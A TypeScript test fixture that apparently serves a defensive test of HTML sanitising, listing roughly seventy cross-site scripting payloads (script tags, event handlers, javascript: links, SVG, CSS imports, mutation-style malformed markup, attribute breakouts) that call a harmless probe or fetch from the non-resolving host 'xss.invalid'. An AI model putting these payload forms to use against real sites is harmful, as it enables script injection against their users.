/**
 * Hostile texts: markup that tries to run script or make the app fetch an
 * address of the server's choice, as a hostile server would send it in every
 * text field. Each text calls `__zuvProbe(n)` or fetches from the host
 * `xss.invalid` with its own number n, so that a probe in the page can tell
 * which one got through. Served by the data variant `hostileTexts`.
 */

/** The host that the fetching texts name; it never resolves. */
export const HOSTILE_HOST = 'xss.invalid';

/** One kind of attack: its group and the text for number n. */
export interface HostileKind {
  group: 'script' | 'handler' | 'fetch' | 'link' | 'svg' | 'style' | 'malformed' | 'breakout';
  text(n: number): string;
}

const P = (n: number) => `__zuvProbe(${n})`;
const U = (n: number, ext = 'png') => `//${HOSTILE_HOST}/${n}.${ext}`;

export const HOSTILE_KINDS: readonly HostileKind[] = [
  // script tags
  { group: 'script', text: (n) => `<script>${P(n)}</script>` },
  { group: 'script', text: (n) => `<SCRIPT SRC=${U(n, 'js')}></SCRIPT>` },
  { group: 'script', text: (n) => `<script type="module">${P(n)}</script>` },
  { group: 'script', text: (n) => `<scr<script>ipt>${P(n)}</scr</script>ipt>` },
  { group: 'script', text: (n) => `</title><script>${P(n)}</script>` },
  { group: 'script', text: (n) => `<script>/*</script><img src=x onerror=${P(n)}>*/</script>` },
  // event handlers
  { group: 'handler', text: (n) => `<img src=x onerror=${P(n)}>` },
  { group: 'handler', text: (n) => `<img src=x:x onerror="${P(n)}">` },
  { group: 'handler', text: (n) => `<body onload=${P(n)}>` },
  { group: 'handler', text: (n) => `<div onmouseover="${P(n)}">Tonne</div>` },
  { group: 'handler', text: (n) => `<input autofocus onfocus=${P(n)}>` },
  { group: 'handler', text: (n) => `<select autofocus onfocus=${P(n)}></select>` },
  { group: 'handler', text: (n) => `<textarea autofocus onfocus=${P(n)}></textarea>` },
  { group: 'handler', text: (n) => `<details open ontoggle=${P(n)}>` },
  { group: 'handler', text: (n) => `<video><source onerror=${P(n)}></video>` },
  { group: 'handler', text: (n) => `<audio src=x onerror=${P(n)}>` },
  { group: 'handler', text: (n) => `<marquee onstart=${P(n)}>Abfuhr</marquee>` },
  { group: 'handler', text: (n) => `<iframe onload=${P(n)}></iframe>` },
  { group: 'handler', text: (n) => `<b onclick=${P(n)} onmouseenter=${P(n)}>fett</b>` },
  { group: 'handler', text: (n) => `<span onanimationstart=${P(n)} style="animation:spin 1s">Rest</span>` },
  // loads of addresses of the server's choice
  { group: 'fetch', text: (n) => `Rest<img src="${U(n)}">` },
  { group: 'fetch', text: (n) => `<img srcset="${U(n)} 1x">` },
  { group: 'fetch', text: (n) => `<picture><source srcset=${U(n)}><img></picture>` },
  { group: 'fetch', text: (n) => `<video poster=${U(n)}></video>` },
  { group: 'fetch', text: (n) => `<link rel=stylesheet href=${U(n, 'css')}>` },
  { group: 'fetch', text: (n) => `<object data=${U(n, 'html')}></object>` },
  { group: 'fetch', text: (n) => `<embed src=${U(n, 'html')}>` },
  { group: 'fetch', text: (n) => `<table><td background=${U(n)}>Papier</td></table>` },
  { group: 'fetch', text: (n) => `<base href=//${HOSTILE_HOST}/${n}/>` },
  { group: 'fetch', text: (n) => `<meta http-equiv=refresh content="0;url=javascript:${P(n)}">` },
  // script and data links
  { group: 'link', text: (n) => `<a href="javascript:${P(n)}">Termine</a>` },
  { group: 'link', text: (n) => `<a href="JaVaScRiPt:${P(n)}">Termine</a>` },
  { group: 'link', text: (n) => `<a href="jav&#x09;ascript:${P(n)}">Termine</a>` },
  { group: 'link', text: (n) => `<a href="data:text/html,<script>parent.${P(n)}</script>">Termine</a>` },
  { group: 'link', text: (n) => `<iframe src="javascript:parent.${P(n)}"></iframe>` },
  { group: 'link', text: (n) => `<iframe src="data:text/html,<script>parent.${P(n)}</script>"></iframe>` },
  { group: 'link', text: (n) => `<iframe srcdoc="<script>parent.${P(n)}</script>"></iframe>` },
  { group: 'link', text: (n) => `<form action="javascript:${P(n)}"><button>Senden</button></form>` },
  { group: 'link', text: (n) => `<math><a xlink:href="javascript:${P(n)}">Glas</a></math>` },
  { group: 'link', text: (n) => `<embed src="javascript:${P(n)}">` },
  // svg
  { group: 'svg', text: (n) => `<svg onload=${P(n)}>` },
  { group: 'svg', text: (n) => `<svg><script>${P(n)}</script></svg>` },
  { group: 'svg', text: (n) => `<svg><animate onbegin=${P(n)} attributeName=x dur=1s>` },
  { group: 'svg', text: (n) => `<svg><a xlink:href="javascript:${P(n)}"><text x=20 y=20>Bio</text></a></svg>` },
  { group: 'svg', text: (n) => `<svg><image href="${U(n)}"/></svg>` },
  { group: 'svg', text: (n) => `<svg><foreignObject><img src=x onerror=${P(n)}></foreignObject></svg>` },
  { group: 'svg', text: (n) => `<svg><set attributeName=onmouseover to=${P(n)}></svg>` },
  // style
  { group: 'style', text: (n) => `<style>@import '${U(n, 'css')}';</style>` },
  { group: 'style', text: (n) => `<style>*{background:url(${U(n)})}</style>` },
  { group: 'style', text: (n) => `<span style="background:url(${U(n)})">Rest</span>` },
  { group: 'style', text: (n) => `<div style="width:expression(${P(n)})">Rest</div>` },
  { group: 'style', text: (n) => `<style><img src=x onerror=${P(n)}></style>` },
  // nested and malformed markup
  { group: 'malformed', text: (n) => `<<img src=x onerror=${P(n)}>>` },
  { group: 'malformed', text: (n) => `<img """><script>${P(n)}</script>">` },
  { group: 'malformed', text: (n) => `<noscript><p title="</noscript><img src=x onerror=${P(n)}>">` },
  { group: 'malformed', text: (n) => `<!--<img src="--><img src=x onerror=${P(n)}//">` },
  { group: 'malformed', text: (n) => `<template><img src=x onerror=${P(n)}></template>` },
  { group: 'malformed', text: (n) => `<form><math><mtext></form><form><mglyph><style></math><img src=x onerror=${P(n)}>` },
  { group: 'malformed', text: (n) => `<math><mi><table><mi><style><img src=x onerror=${P(n)}>` },
  { group: 'malformed', text: (n) => `<img src=x onerror=${P(n)} ` },
  { group: 'malformed', text: (n) => `<b><i><span onclick=${P(n)}>Sperr</i></b>müll` },
  { group: 'malformed', text: (n) => `&lt;img src=x onerror=${P(n)}&gt;` },
  // attribute breakouts
  { group: 'breakout', text: (n) => `" onmouseover="${P(n)}" x="` },
  { group: 'breakout', text: (n) => `' autofocus onfocus='${P(n)}' x='` },
  { group: 'breakout', text: (n) => `"><img src=x onerror=${P(n)}>` },
  { group: 'breakout', text: (n) => `'><svg onload=${P(n)}>` },
  { group: 'breakout', text: (n) => `</span><img src=x onerror=${P(n)}>` },
  { group: 'breakout', text: (n) => `\`"'><script>${P(n)}</script>` },
];

/** The hostile texts, numbered from 0 in the order of `HOSTILE_KINDS`. */
export const HOSTILE_TEXTS: readonly string[] = HOSTILE_KINDS.map((kind, n) => kind.text(n));

/** The hostile text for slot i (the texts in turn). */
export function hostileText(i: number): string {
  return HOSTILE_TEXTS[i % HOSTILE_TEXTS.length]!;
}
